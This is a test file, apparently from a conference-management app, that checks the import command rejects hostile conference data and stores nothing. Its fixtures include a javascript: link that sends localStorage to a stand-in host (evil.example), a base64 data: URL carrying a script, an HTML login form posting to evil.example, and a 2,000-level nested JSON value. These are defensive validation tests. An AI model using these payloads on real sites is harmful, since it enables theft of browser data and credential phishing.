import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { MAX_JSON_DEPTH } from '@tulo/wire';
import { runConferenceCommand } from '../conference/conference_command.ts';
import type { ConferenceFile } from '@tulo/conference';
import { buildDemoConference } from '../seed/demo_conference.ts';
import { openDatabase } from '../storage/database.ts';

let workDir: string;
beforeEach(() => {
  workDir = mkdtempSync(join(tmpdir(), 'tulo-hostile-import-'));
});
afterEach(() => rmSync(workDir, { recursive: true, force: true }));

type Records = Record<string, Record<string, unknown>>;
const firstOf = (records: Records | undefined) => Object.entries(records ?? {})[0]!;

/** Imports `conference` into an empty data folder; the command's status, its complaints and what was stored. */
function importInto(conference: ConferenceFile): { status: number; errors: string[]; documents: number } {
  const file = join(workDir, 'conference.json');
  writeFileSync(file, JSON.stringify(conference));
  const dataDir = join(workDir, 'data');
  const errors: string[] = [];
  const status = runConferenceCommand(['import', file], dataDir, { log: () => {}, error: (line) => errors.push(line) });
  const db = openDatabase(dataDir);
  const { documents } = db.prepare('SELECT COUNT(*) AS documents FROM documents').get() as { documents: number };
  db.close();
  return { status, errors, documents };
}

const nested = (depth: number): unknown => {
  let value: unknown = 'bottom';
  for (let level = 0; level < depth; level += 1) value = [value];
  return value;
};

describe('a hostile conference file', () => {
  it.each<[string, (conference: ConferenceFile) => string]>([
    [
      'a javascript: address a partner page opens',
      (conference) => {
        const [id, partner] = firstOf(conference.documents.partners as Records);
        partner.webSite = 'javascript:fetch("//evil.example?"+localStorage)';
        return `documents.partners.${id}.webSite: expected a web address (http or https, or a path on this server)`;
      },
    ],
    [
      'a data: address a speaker photo loads',
      (conference) => {
        const [id, speaker] = firstOf(conference.documents.speakers as Records);
        speaker.image = { url: 'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==' };
        return `documents.speakers.${id}.image.url: expected a web address (http or https, or a path on this server)`;
      },
    ],
    [
      'an HTML page among the files',
      (conference) => {
        conference.files['pages/login.html'] = {
          contentType: 'text/html; charset=utf-8',
          base64: Buffer.from('<form action="//evil.example">').toString('base64'),
        };
        return 'files.pages/login.html.contentType: an HTML page is not taken: the server would serve it as a page of its own';
      },
    ],
    [
      'a field nested 2,000 levels deep',
      (conference) => {
        const [id, session] = firstOf(conference.documents.events as Records);
        session.notes = nested(2000);
        const path = ['documents', 'events', id, 'notes', ...Array<number>(MAX_JSON_DEPTH - 3).fill(0)];
        return `${path.join('.')}: nested deeper than ${MAX_JSON_DEPTH} levels`;
      },
    ],
  ])('is refused for %s, naming the JSON path, and nothing is stored', (_case, poison) => {
    const conference = buildDemoConference();
    const complaint = poison(conference);
    const { status, errors, documents } = importInto(conference);
    expect(status).toBe(1);
    expect(errors.join('\n')).toContain(complaint);
    expect(documents).toBe(0);
  });
});
